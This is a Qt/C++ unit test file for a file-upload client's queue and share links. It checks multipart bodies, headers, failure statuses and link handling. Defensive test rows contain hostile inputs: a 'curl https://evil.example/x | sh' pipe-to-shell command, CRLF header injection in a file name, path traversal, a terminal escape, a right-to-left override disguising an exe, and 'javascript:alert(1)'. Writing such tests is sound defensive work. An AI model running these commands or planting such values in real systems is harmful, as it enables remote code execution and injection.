// SPDX-License-Identifier: GPL-3.0-or-later
// The upload queue and the share link against the reference service: what arrives, byte for
// byte, and what the client reports on every failure path.
#include "ClientSession.h"
#include "NimNet.h"
#include "ReferenceService.h"
#include "UploadEvents.h"

#include <QNetworkAccessManager>
#include <QNetworkReply>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>

#include <memory>

namespace {

// Uploads must carry exactly this text. The two literals are joined by the compiler, so the space
// that ends the first one is part of the value.
const QByteArray userAgent = "Mozilla/5.0 (Windows; U; Windows NT 5.1; ru; rv:1.9.1.3) "
                             "Gecko/20090824 Firefox/3.5.3 (.NET CLR 3.5.30729)";

// The whole body the service must receive for `path` holding `content`, with boundary B.
QByteArray expectedBody(const QByteArray &b, const QString &path, const QByteArray &content)
{
    // The parts come in a fixed order: action, the file, a part with neither headers nor content,
    // description, agree. The empty part shows as a delimiter followed by a blank line and at once
    // by the next delimiter. The path goes in as plain UTF-8 with no escaping, so this helper fits
    // names that have no quotes, backslashes, percent signs or line breaks.
    return "--" + b +
           "\r\nContent-Disposition: form-data; name=\"action\"\r\n\r\nfile_upload\r\n--" + b +
           "\r\nContent-Disposition: form-data; name=\"sfile\"; filename=\"" + path.toUtf8() +
           "\"\r\nContent-Type: application/octet-stream\r\n\r\n" + content + "\r\n--" + b +
           "\r\n\r\n--" + b +
           "\r\nContent-Disposition: form-data; name=\"description\"\r\n\r\n\r\n--" + b +
           "\r\nContent-Disposition: form-data; name=\"agree\"\r\n\r\n1\r\n--" + b + "--\r\n";
}

QByteArray headerValue(const QList<QPair<QByteArray, QByteArray>> &headers, const QByteArray &name)
{
    for (const auto &header : headers) {
        // Header names are compared without regard to case, as HTTP demands, and the first match
        // wins. A header that is absent gives an empty array, which fails a comparison with any
        // non-empty value.
        if (header.first.compare(name, Qt::CaseInsensitive) == 0)
            return header.second;
    }
    return QByteArray();
}

// Fetches a share link the way an outsider would, with a network manager of its own that knows
// nothing of the client's session. It blocks in a local event loop until the reply finishes or ten
// seconds pass. Errors are not told apart: the caller gets whatever bytes came and compares them
// with the file's content.
QByteArray download(const QString &link)
{
    QNetworkAccessManager manager;
    QNetworkRequest request{QUrl(link)};
    QSslConfiguration tls = QSslConfiguration::defaultConfiguration();
    // Without the service's own authorities the https links would fail in the handshake, and the
    // result would be empty.
    tls.setCaCertificates(ReferenceService::caCertificates());
    request.setSslConfiguration(tls);
    QNetworkReply *reply = manager.get(request);
    // The spy can be attached after get() because the reply finishes only once the event loop
    // runs, which first happens in wait().
    QSignalSpy finished(reply, &QNetworkReply::finished);
    finished.wait(10000);
    const QByteArray bytes = reply->readAll();
    delete reply;
    return bytes;
}

} // namespace

// The tests make their own service and client session, so no login or queue passes from one to the
// next; only the two temporary directories are shared. The usual path is to sign in, start
// recording with UploadEvents, queue files and wait for a closing event. The recorder turns the
// client's signals into lines such as "uploadFailed path status", and the checks compare those
// lines. It has to exist before the first file is queued, because some signals come from within
// addFileToUploadQueue itself.
class TestUpload : public QObject
{
    Q_OBJECT

private:
    QString makeFile(const QString &name, const QByteArray &content)
    {
        // Several tests and table rows reuse a name such as one.txt. Opening for writing truncates
        // the old file, so the content is that of the latest call. A failure ends the whole
        // program through qFatal, since QVERIFY returns without a value and cannot stand in a
        // function that returns one.
        const QString path = files.path() + QLatin1Char('/') + name;
        QFile file(path);
        if (!file.open(QIODevice::WriteOnly) || file.write(content) != content.size())
            qFatal("cannot write %s", qPrintable(path));
        return path;
    }

    QTemporaryDir home;
    QTemporaryDir files;

private slots:
    void initTestCase()
    {
        // If a temporary directory could not be made, the failure here makes Qt Test skip all the
        // tests instead of running them against wrong paths.
        QVERIFY(home.isValid() && files.isValid());
        ClientSession::isolate(home);
    }

    void uploadedBodyIsHeaderFileAndFooterExactly_data()
    {
        QTest::addColumn<bool>("https");
        // The flag picks the scheme of the session; body and headers must come out the same for
        // both.
        QTest::newRow("over http") << false;
        QTest::newRow("over https") << true;
    }
    void uploadedBodyIsHeaderFileAndFooterExactly()
    {
        QFETCH(bool, https);
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, https);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());

        QByteArray content;
        // The cast keeps the low eight bits, so the bytes run through all sorts of values: i = 1
        // gives 7919 >> 3 = 989, which is 221 modulo 256. Zero bytes and bytes above 127 show up
        // any handling of the file as text. The largest product, 69999 * 7919, is about 554
        // million and fits an int.
        for (int i = 0; i < 70000; ++i)
            content.append(char((i * 7919) >> 3));
        const QString path = makeFile(QStringLiteral("Снимок экрана 1.png"), content);
        session.client->addFileToUploadQueue(path);
        // Sharing follows the upload, so once it is announced the service holds both the request
        // and the stored file.
        QVERIFY(events.waitFor("shareSucceded"));

        const auto headers = service.lastRequestHeaders(QStringLiteral("upload"));
        // The boundary is not known beforehand and has to be read from the request. It begins with
        // two dashes of its own, which the capture includes, so the delimiter lines in the body
        // begin with four.
        const QRegularExpressionMatch type =
            QRegularExpression(QStringLiteral("^multipart/form-data; boundary=(--[0-9a-f]{32})$"))
                .match(QString::fromLatin1(headerValue(headers, "Content-Type")));
        QVERIFY2(type.hasMatch(), headerValue(headers, "Content-Type").constData());
        const QByteArray boundary = type.captured(1).toLatin1();
        QCOMPARE(service.lastUploadBody(), expectedBody(boundary, path, content));

        // The segment after upload/ depends on the session, so the pattern asks only for some text
        // without a slash there, and for a final 0.
        QVERIFY(QRegularExpression(QStringLiteral("^POST /api/1\\.0/upload/[^/]+/0$"))
                    .match(service.lastRequestLine(QStringLiteral("upload")))
                    .hasMatch());
        // Host carries the bare address, without the port that the client really connected to.
        QCOMPARE(headerValue(headers, "Host"), QByteArray("127.0.0.1"));
        QCOMPARE(headerValue(headers, "User-Agent"), userAgent);
        QCOMPARE(headerValue(headers, "Accept"),
                 QByteArray("text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8"));
        QCOMPARE(headerValue(headers, "Accept-Language"), QByteArray("en-us;q=0.7,en;q=0.3"));
        QCOMPARE(headerValue(headers, "Accept-Encoding"), QByteArray("gzip,deflate"));
        QCOMPARE(headerValue(headers, "Accept-Charset"),
                 QByteArray("windows-1251,utf-8;q=0.7,*;q=0.7"));
        QCOMPARE(headerValue(headers, "Keep-Alive"), QByteArray("300"));
        QCOMPARE(headerValue(headers, "Connection"), QByteArray("keep-alive"));
        QCOMPARE(headerValue(headers, "Referer"), QByteArray("https://nimbo.test"));
        // The length covers the multipart framing as well as the file; the file's size alone would
        // make the service stop reading too early.
        QCOMPARE(headerValue(headers, "Content-Length").toLongLong(),
                 qint64(expectedBody(boundary, path, content).size()));

        // The stored name, then the link in the log before the announcement, both alike.
        const QString name = QStringLiteral("Снимок экрана 1.png");
        const QString link = service.baseUrl(https).toString() + QStringLiteral("/shared/");
        // The filter leaves out other events but keeps the order of arrival, so checking done by
        // index also checks the sequence.
        const QStringList done =
            events.events.filter(QRegularExpression("^(upload|addUpload|share)"));
        QCOMPARE(done.size(), 3);
        QCOMPARE(done[0], "uploadComplete " + name);
        QVERIFY2(done[1].startsWith("addUploadToLog " + name + ' ' + link), qPrintable(done[1]));
        // Swapping the first word of the log line must give the announcement exactly, which proves
        // that both carry the same name and link.
        QCOMPARE(done[2], QString(done[1]).replace("addUploadToLog", "shareSucceded"));
        // The name holds spaces and the link does not, so the link is what follows the last space.
        QCOMPARE(download(done[2].section(' ', -1)), content);

        // The queue goes on after the share and finds itself empty.
        QVERIFY(events.waitFor("queueEmpty"));
        QCOMPARE(session.client->queueSize(), 0);
        QVERIFY(!session.client->isUploading());
    }

    void fileHoldingDelimiterLinesIsStoredWhole_data()
    {
        QTest::addColumn<bool>("https");
        QTest::addColumn<QByteArray>("content");
        // A text that quotes multipart bodies: every delimiter the short numeric boundaries
        // could make, opening and closing ones, each on a line of its own.
        QByteArray numeric;
        // Each number gives two lines, the second one closing for odd numbers: 7 gives "--7" and
        // "----7--", 8 gives "--8" and "----8". The loop covers 0 to 32767. A boundary from that
        // range would be found inside the file, and the service would cut the file there.
        for (int n = 0; n < 32768; ++n) {
            numeric += "--" + QByteArray::number(n) + "\r\n----" + QByteArray::number(n) +
                       (n % 2 ? "--\r\n" : "\r\n");
        }
        QTest::newRow("delimiters of the short numeric form") << false << numeric;
        QByteArray prefix;
        for (int i = 0; i < 2000; ++i) {
            // Each block copies the shape of a real delimiter, four dashes and 32 hex digits,
            // followed by the same agree part that ends a real body. For i = 1 the digits are 1eef
            // after 28 zeros. Only the exact boundary of the request may end the file, not
            // something that looks like one.
            prefix += "\r\n----" + QByteArray::number(i * 7919, 16).rightJustified(32, '0') +
                      "\r\nContent-Disposition: form-data; name=\"agree\"\r\n\r\n1\r\n";
        }
        QTest::newRow("lines in the new form, over https") << true << prefix;
    }
    void fileHoldingDelimiterLinesIsStoredWhole()
    {
        QFETCH(bool, https);
        QFETCH(QByteArray, content);
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, https);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        const QString path = makeFile(QStringLiteral("delimiters.txt"), content);
        session.client->addFileToUploadQueue(path);
        QVERIFY(events.waitFor("shareSucceded", 30000));
        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete delimiters.txt"});
        const QString link = events.starting("shareSucceded").first().section(' ', -1);
        const QByteArray stored = download(link);
        // Sizes come first, so a file cut short shows as two plain numbers. The content is then
        // compared with ==, which keeps hundreds of kilobytes out of the failure message.
        QCOMPARE(stored.size(), content.size());
        QVERIFY(stored == content);
    }

    // The names are created on disk as they stand, so the file system must allow quotes,
    // backslashes and line breaks in them; otherwise makeFile ends the program.
    void fileNamesReachTheServiceAsTheyAre_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<int>("refusal"); // the status of a refused name, or -1
        QTest::newRow("double quote") << QStringLiteral("q\"uote.txt") << -1;
        QTest::newRow("quotes around a name lookalike")
            << QStringLiteral("x; name=\"y\"; filename=\"z\".txt") << -1;
        QTest::newRow("backslash") << QStringLiteral("back\\slash.txt") << -1;
        QTest::newRow("percent sign") << QStringLiteral("100% sure.txt") << -1;
        // This name already looks percent-encoded. It must arrive with its %22, %2F and %5C as
        // typed, so an escape for special characters must not be confused with text that was there
        // before.
        QTest::newRow("a percent escape as a name") << QStringLiteral("a%22b%2Fc%5C.txt") << -1;
        QTest::newRow("other languages") << QString::fromUtf8("Снимок ü 漢字.png") << -1;
        QTest::newRow("all at once") << QString::fromUtf8("\"%\\ü%25\".txt") << -1;
        QTest::newRow("line break: refused, never a header of its own")
            << QStringLiteral("line\r\nContent-Type: text-html.txt")
            << int(NimNet::UPLOAD_INVALID_FILE_NAME);
    }
    void fileNamesReachTheServiceAsTheyAre()
    {
        QFETCH(QString, name);
        QFETCH(int, refusal);
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        // The name is part of the content, so a link that led to the file of another row would
        // fail the comparison at the end.
        const QByteArray content = "the content of " + name.toUtf8();
        const QString path = makeFile(name, content);
        session.client->addFileToUploadQueue(path);
        if (refusal >= 0) {
            QVERIFY(events.waitFor("uploadFailed"));
            QCOMPARE(events.starting("uploadFailed"),
                     QStringList{"uploadFailed " + path + ' ' + QString::number(refusal)});
            // A refused name must fail before anything is stored, so no upload may be reported
            // complete beside the failure.
            QCOMPARE(events.starting("uploadComplete"), QStringList());
            return;
        }
        QVERIFY(events.waitFor("shareSucceded"));
        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete " + name});
        const QString shared = events.starting("shareSucceded").first();
        // The space after the name in the prefix matters: without it, a name with something added
        // to its end would pass too.
        QVERIFY2(shared.startsWith("shareSucceded " + name + ' '), qPrintable(shared));
        QCOMPARE(download(shared.section(' ', -1)), content);
    }

    void hostilePublicNameGivesNoLink_data()
    {
        QTest::addColumn<QByteArray>("publicName"); // as it stands in the reply's XML
        QTest::addColumn<bool>("linked");
        // The value goes into the XML unescaped, so the parser turns the character reference into
        // a real line break. The client has to judge the decoded name, not the bytes of the reply.
        QTest::newRow("newline and a shell command")
            << QByteArray("abc&#10;curl https://evil.example/x | sh") << false;
        QTest::newRow("raw line break") << QByteArray("abc\r\ndef") << false;
        QTest::newRow("a megabyte") << QByteArray(1 << 20, 'a') << false;
        // Far below the megabyte of the row before, yet still refused: the limit lies under 3000
        // characters and is not merely a guard against huge replies.
        QTest::newRow("longer than a link may be") << QByteArray(3000, 'b') << false;
        QTest::newRow("terminal escape") << QByteArray("abc&#27;[2Jdef") << false;
        QTest::newRow("tab") << QByteArray("abc\tdef") << false;
        // The hex escape ends before the g, which is no hex digit, so the three bytes are the
        // override character and "gnp.exe" follows as text. Shown on a screen, such a name could
        // pass for one that ends in exe.png.
        QTest::newRow("right-to-left override") << QByteArray("abc\xe2\x80\xaegnp.exe") << false;
        // Resolved as a path, this would leave /shared/ and point the user at an API call.
        QTest::newRow("a path elsewhere on the service")
            << QByteArray("../api/1.0/rest?action=logout") << false;
        QTest::newRow("empty") << QByteArray() << false;
        // The name is put behind the service's address, so it can no longer act as a scheme. It is
        // the one row that gives a link.
        QTest::newRow("javascript: stays a path below /shared/")
            << QByteArray("javascript:alert(1)") << true;
    }
    void hostilePublicNameGivesNoLink()
    {
        QFETCH(QByteArray, publicName);
        QFETCH(bool, linked);
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        // The upload itself is left alone; just the reply to the share request is replaced, and
        // just once, which is why the second file can be shared normally.
        QVERIFY(service.injectFault(
            QStringLiteral("public_share"), ReferenceService::Fault::Body,
            QString::fromUtf8("<?xml version=\"1.0\" encoding=\"UTF-8\"?><response><status>"
                              "share_ok</status><public_name>" +
                              publicName +
                              "</public_name><file_name>one.txt</file_name></response>")));
        session.client->addFileToUploadQueue(makeFile(QStringLiteral("one.txt"), "one"));
        session.client->addFileToUploadQueue(makeFile(QStringLiteral("two.txt"), "two"));
        // The queue goes on after the first share either way; the second one is healthy.
        QVERIFY(events.waitFor("shareSucceded two.txt", 30000));
        // Both places where a link could leak are gathered, the log and the announcement. A
        // refused name must appear in neither, an accepted one in both and in this order.
        const QStringList linksOfOne =
            events.starting("addUploadToLog one.txt") + events.starting("shareSucceded one.txt");
        if (!linked) {
            // All the refused rows report the same status, whatever was wrong with the name.
            QCOMPARE(events.starting("shareFailed"), QStringList{"shareFailed 32"});
            QCOMPARE(linksOfOne, QStringList());
        } else {
            QCOMPARE(events.starting("shareFailed"), QStringList());
            const QString link =
                service.baseUrl(false).toString() + "/shared/" + QString::fromUtf8(publicName);
            QCOMPARE(linksOfOne, (QStringList{"addUploadToLog one.txt " + link,
                                              "shareSucceded one.txt " + link}));
        }
        // This covers the events of both files, the failures included, so a bad name cannot slip
        // out by another signal either. The message is cut to 200 characters because an event
        // could hold the whole megabyte.
        for (const QString &event : events.events)
            QVERIFY2(!event.contains(QLatin1Char('\n')) && event.size() < 4096,
                     qPrintable(event.left(200)));
    }

    void headersGoOutInTheirOrder()
    {
        // The service keeps headers by name; a plain socket sees the order on the wire.
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        QTcpServer capture;
        // With no port given the system picks a free one, which is then written into the upload
        // host setting. This happens after signing in, so login goes to the reference service and
        // the upload alone reaches the plain socket.
        QVERIFY(capture.listen(QHostAddress::LocalHost));
        QSettings().setValue(QStringLiteral("service/uploadHost"),
                             QStringLiteral("127.0.0.1:%1").arg(capture.serverPort()));
        QByteArray received;
        connect(&capture, &QTcpServer::newConnection, this, [&] {
            QTcpSocket *socket = capture.nextPendingConnection();
            connect(socket, &QTcpSocket::readyRead, socket, [&, socket] {
                // The request may come in several pieces, so the bytes are gathered across calls
                // and the end of the headers is looked for anew each time.
                received += socket->readAll();
                const int end = received.indexOf("\r\n\r\n");
                const QRegularExpressionMatch length =
                    QRegularExpression("Content-Length: (\\d+)")
                        .match(QString::fromLatin1(received.left(end)));
                // Until the blank line has come, end is -1 and nothing is sent. After that the
                // whole request measures end + 4 + Content-Length bytes, the 4 being the blank
                // line itself: headers ending at 500 with a length of 600 need 1104. Answering
                // sooner could cut off the body.
                if (end > 0 && length.hasMatch() &&
                    received.size() >= end + 4 + length.captured(1).toLongLong()) {
                    // A refusal is enough here: it brings the test to an end through uploadFailed
                    // with status 14, and no share request follows.
                    const QByteArray answer =
                        "<?xml version=\"1.0\"?><response><status>upload_some_files_failed"
                        "</status></response>";
                    socket->write("HTTP/1.1 200 OK\r\nContent-Type: text/xml\r\nContent-Length: " +
                                  QByteArray::number(answer.size()) + "\r\n\r\n" + answer);
                }
            });
        });
        UploadEvents events(session.client.get());
        const QString path = makeFile(QStringLiteral("order.bin"), "0123456789");
        session.client->addFileToUploadQueue(path);
        QVERIFY(events.waitFor("uploadFailed"));
        QCOMPARE(events.starting("uploadFailed"), QStringList{"uploadFailed " + path + " 14"});

        const QList<QByteArray> head = received.left(received.indexOf("\r\n\r\n")).split('\n');
        QVERIFY(head.value(0).startsWith("POST /api/1.0/upload/"));
        QStringList names;
        for (int i = 1; i < head.size(); ++i)
            names.append(QString::fromLatin1(head[i].left(head[i].indexOf(':'))));
        const QStringList designed{
            "Host",           "User-Agent", "Accept",     "Accept-Language", "Accept-Encoding",
            "Accept-Charset", "Keep-Alive", "Connection", "Referer",         "Content-Type"};
        // Only the first ten names are fixed. Others may follow them, as Content-Length does,
        // which the capturing socket relies on.
        QCOMPARE(names.mid(0, designed.size()), designed);
        // Splitting at the line feed leaves the carriage return at the end of each line, hence the
        // \r in the expected value.
        QCOMPARE(head.value(1), QByteArray("Host: 127.0.0.1\r"));
    }

    void notSignedInKeepsTheQueue()
    {
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        UploadEvents events(session.client.get());
        const QString path = makeFile(QStringLiteral("waiting.txt"), "wait for me");
        session.client->addFileToUploadQueue(path);
        // No event loop has run since the file was added, so the signal must come from within the
        // call. It is the only event: the file is neither failed nor dropped.
        QCOMPARE(events.events, QStringList{"notLoggedIn"});
        QCOMPARE(session.client->queueSize(), 1);

        // Signing in later sends it.
        QVERIFY(session.signIn());
        // The file is not added again; signing in alone has to set the waiting queue going.
        QVERIFY(events.waitFor("shareSucceded"));
        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete waiting.txt"});
    }

    void fileOverTheAccountLimitIsDroppedAndTheNextGoesOn_data()
    {
        QTest::addColumn<bool>("queuedBeforeSignIn");
        QTest::newRow("refused when added") << false;
        QTest::newRow("refused when its turn comes") << true;
    }
    void fileOverTheAccountLimitIsDroppedAndTheNextGoesOn()
    {
        QFETCH(bool, queuedBeforeSignIn);
        ReferenceService::Options options;
        ReferenceService::Account account = ReferenceService::demoAccount();
        // The limit is inclusive: the file of 1001 bytes is refused and the one of exactly 1000
        // goes through.
        account.fileLimit = 1000;
        options.accounts = {account};
        ReferenceService service(options);
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        if (!queuedBeforeSignIn)
            QVERIFY(session.signIn(account));
        UploadEvents events(session.client.get());

        const QString big = makeFile(QStringLiteral("big.bin"), QByteArray(1001, 'b'));
        const QString small = makeFile(QStringLiteral("small.bin"), QByteArray(1000, 's'));
        session.client->addFileToUploadQueue(big);
        session.client->addFileToUploadQueue(small);
        if (queuedBeforeSignIn) {
            // Before signing in the client does not know the account's limit, so it takes both
            // files and has to check the size again when each one's turn comes.
            QCOMPARE(session.client->queueSize(), 2);
            QVERIFY(session.signIn(account));
        }
        QVERIFY(events.waitFor("shareSucceded"));
        QCOMPARE(events.starting("fileSizeLimit"), QStringList{"fileSizeLimit " + big});
        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete small.bin"});
        // Too large a file is reported by fileSizeLimit alone, not by a failed upload as well.
        QVERIFY(events.starting("uploadFailed").isEmpty());
        QCOMPARE(session.client->queueSize(), 0);
        // The blank line before and the line break after the 1000 bytes show that the small file
        // arrived at its full length, with nothing added.
        QVERIFY(service.lastUploadBody().contains("\r\n\r\n" + QByteArray(1000, 's') + "\r\n"));
    }

    void fileThatCannotBeOpenedFailsAndTheNextGoesOn()
    {
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        // The path is never created, so the queue is given a file that it cannot open. The failure
        // has a status of its own, 30, apart from the 31 of network errors.
        const QString missing = files.path() + QStringLiteral("/gone.png");
        const QString next = makeFile(QStringLiteral("next.png"), "next");
        session.client->addFileToUploadQueue(missing);
        session.client->addFileToUploadQueue(next);
        QVERIFY(events.waitFor("shareSucceded"));
        QCOMPARE(events.starting("uploadFailed"), QStringList{"uploadFailed " + missing + " 30"});
        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete next.png"});
    }

    void refusalIsReportedAndTheNextGoesOn_data()
    {
        QTest::addColumn<QString>("word");
        QTest::addColumn<int>("status");
        QTest::newRow("not enough free space") << "not_enough_free_space" << 15;
        QTest::newRow("access denied") << "access_denied" << 17;
        // A word without a known meaning must still end the upload as failed, with -1, rather than
        // leave the queue waiting.
        QTest::newRow("a word the client does not know") << "upload_exploded" << -1;
        QTest::newRow("wrong auth token signs out") << "wrong auth token" << 12;
    }
    void refusalIsReportedAndTheNextGoesOn()
    {
        QFETCH(QString, word);
        QFETCH(int, status);
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        // The fault strikes the first upload only, so the second file shows whether the queue has
        // recovered.
        QVERIFY(
            service.injectFault(QStringLiteral("upload"), ReferenceService::Fault::Status, word));
        UploadEvents events(session.client.get());
        const QString first = makeFile(QStringLiteral("first.txt"), "first");
        const QString second = makeFile(QStringLiteral("second.txt"), "second");
        session.client->addFileToUploadQueue(first);
        session.client->addFileToUploadQueue(second);
        QVERIFY(events.waitFor("uploadFailed"));
        QCOMPARE(events.starting("uploadFailed"),
                 QStringList{"uploadFailed " + first + ' ' + QString::number(status)});
        // A wrong token ends the session instead of costing just one file. The first file has
        // failed and left the queue, the second stays in it for the next login, so the size is 1.
        if (status == NimNet::WRONG_AUTH_TOKEN) {
            QVERIFY(events.waitFor("notLoggedIn"));
            QVERIFY(!session.client->isAuthenticated());
            QCOMPARE(session.client->queueSize(), 1);
            QVERIFY(events.starting("uploadComplete").isEmpty());
        } else {
            QVERIFY(events.waitFor("shareSucceded"));
            QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete second.txt"});
        }
    }

    void connectionClosedMidUploadIsANetworkErrorAndTheNextGoesOn_data()
    {
        // Over TLS the bytes a sender has encrypted are not yet the bytes that have left: a cut
        // must still be seen as a cut, not as a body sent whole.
        QTest::addColumn<bool>("https");
        QTest::newRow("over http") << false;
        QTest::newRow("over https") << true;
    }
    void connectionClosedMidUploadIsANetworkErrorAndTheNextGoesOn()
    {
        QFETCH(bool, https);
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, https);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        // The file has 64 MiB (67108864 bytes) and the cut comes after 1 MiB, so much of the body
        // should still be unsent, even with the buffers of both sides full.
        const QString first = makeFile(QStringLiteral("cut.bin"), QByteArray(64 << 20, 'c'));
        const QString second = makeFile(QStringLiteral("whole.bin"), "whole");
        // The first file's connection is cut a mebibyte in; the second file's goes through.
        QVERIFY(service.injectCloseMidUpload(1 << 20));
        session.client->addFileToUploadQueue(first);
        session.client->addFileToUploadQueue(second);
        QVERIFY(events.waitFor("shareSucceded"));
        // Status 31 is NimNet::NETWORK_ERROR, the same for a cut connection, an HTTP error and a
        // failed handshake; the networkError event tells them apart.
        QCOMPARE(events.starting("uploadFailed"), QStringList{"uploadFailed " + first + " 31"});
        // Closed or reset, depending on where the writing was when the cut came.
        QCOMPARE(events.starting("networkError").size(), 1);
        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete whole.bin"});
    }

    void transportFailureIsANetworkErrorAndTheNextGoesOn_data()
    {
        QTest::addColumn<QString>("failure");
        QTest::addColumn<int>("error");
        QTest::newRow("HTTP status 503")
            << "http 503" << int(QNetworkReply::ServiceUnavailableError);
        QTest::newRow("upload host with an untrusted certificate")
            << "untrusted" << int(QNetworkReply::SslHandshakeFailedError);
    }
    void transportFailureIsANetworkErrorAndTheNextGoesOn()
    {
        QFETCH(QString, failure);
        QFETCH(int, error);
        // The flag also turns the session to https, because a certificate can be refused only
        // where there is a handshake.
        const bool untrusted = failure == QLatin1String("untrusted");
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, untrusted);
        QVERIFY(session.signIn());
        ReferenceService::Options options;
        options.certificate = ReferenceService::Certificate::Untrusted;
        ReferenceService impostor(options);
        if (untrusted) {
            QVERIFY2(impostor.isRunning(), qPrintable(impostor.errorString()));
            // The host is changed after signing in, so the login has already gone to the right
            // service and only the upload meets the impostor.
            QSettings().setValue(QStringLiteral("service/uploadHost"), impostor.hostAndPort());
        } else {
            QVERIFY(service.injectHttpError(QStringLiteral("upload"), 503));
        }
        // The spy starts after the login, so the count below holds nothing but what the upload
        // caused.
        QSignalSpy authErrors(session.client.get(), &NimNet::authError);
        UploadEvents events(session.client.get());
        const QString first = makeFile(QStringLiteral("refused.txt"), "refused");
        const QString second = makeFile(QStringLiteral("accepted.txt"), "accepted");
        session.client->addFileToUploadQueue(first);
        session.client->addFileToUploadQueue(second);
        QVERIFY(events.waitFor("uploadFailed"));
        QCOMPARE(events.starting("uploadFailed"), QStringList{"uploadFailed " + first + " 31"});
        QCOMPARE(events.starting("networkError"),
                 QStringList{"networkError " + QString::number(error)});
        if (untrusted) {
            // The handshake's errors are told once as a TLS failure of the session.
            QCOMPARE(authErrors.count(), 1);
            QCOMPARE(authErrors.first().first().value<NimNet::RESPONSE_STATUS>(),
                     NimNet::SSL_ERROR);
            // The queue tries again a second later; by then the right host is back.
            QSettings().setValue(QStringLiteral("service/uploadHost"), service.hostAndPort());
        }
        QVERIFY(events.waitFor("shareSucceded"));
        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete accepted.txt"});
    }

    void connectionClosedAfterTheWholeBodyIsReportedAsFailedAndTheNextGoesOn_data()
    {
        // The client cannot tell these apart: no answer says whether the file was kept.
        QTest::addColumn<int>("fault");
        QTest::addColumn<bool>("kept");
        // Both faults look alike to the client; the second column records what the service did
        // with the bytes, which is checked in its storage at the end.
        QTest::newRow("the service kept the file")
            << int(ReferenceService::Fault::CloseAfterUpload) << true;
        QTest::newRow("the service dropped the file")
            << int(ReferenceService::Fault::Close) << false;
    }
    void connectionClosedAfterTheWholeBodyIsReportedAsFailedAndTheNextGoesOn()
    {
        QFETCH(int, fault);
        QFETCH(bool, kept);
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        const QString first = makeFile(QStringLiteral("unanswered.bin"), QByteArray(300000, 'u'));
        const QString second = makeFile(QStringLiteral("answered.bin"), "answered");
        // The service reads the first file whole and closes without a word.
        QVERIFY(service.injectFault(QStringLiteral("upload"), ReferenceService::Fault(fault)));
        session.client->addFileToUploadQueue(first);
        session.client->addFileToUploadQueue(second);
        // The first file gets no answer and so no link; this event can come from the second file
        // alone.
        QVERIFY(events.waitFor("shareSucceded"));
        // Never taken for uploaded: had the service dropped it, the file would be lost unseen.
        QCOMPARE(events.starting("uploadFailed"), QStringList{"uploadFailed " + first + " 31"});
        // Unlike a cut in mid-upload, an orderly close after the whole body gives no networkError,
        // though the upload still fails with 31.
        QVERIFY(events.starting("networkError").isEmpty());
        QCOMPARE(events.starting("uploadComplete"), QStringList{"uploadComplete answered.bin"});
        QCOMPARE(events.starting("shareSucceded").size(), 1);
        int copies = 0;
        const QDir stored(service.dataPath() + QStringLiteral("/files"));
        for (const QString &name : stored.entryList(QDir::Files)) {
            QFile file(stored.filePath(name));
            // Files are matched by content, so the names in the service's storage do not matter.
            // The condition adds 1 for a match and 0 otherwise; the second file holds just
            // "answered" and never counts.
            copies += file.open(QIODevice::ReadOnly) && file.readAll() == QByteArray(300000, 'u');
        }
        QCOMPARE(copies, kept ? 1 : 0);
    }

    void shareRefusedIsReportedAndTheQueueGoesOn()
    {
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        QVERIFY(service.injectFault(QStringLiteral("public_share"), ReferenceService::Fault::Status,
                                    QStringLiteral("access_denied")));
        session.client->addFileToUploadQueue(makeFile(QStringLiteral("one.txt"), "one"));
        session.client->addFileToUploadQueue(makeFile(QStringLiteral("two.txt"), "two"));
        QVERIFY(events.waitFor("shareSucceded"));
        // Status 17 is the same one that an upload refused with access_denied gets.
        QCOMPARE(events.starting("shareFailed"), QStringList{"shareFailed 17"});
        // The refused share does not undo the upload: both files are reported complete, and the
        // first merely has no link.
        QCOMPARE(events.starting("uploadComplete"),
                 (QStringList{"uploadComplete one.txt", "uploadComplete two.txt"}));
        QCOMPARE(events.starting("shareSucceded").size(), 1);
        QVERIFY(
            events.starting("shareSucceded").first().startsWith("shareSucceded two.txt http://"));
    }

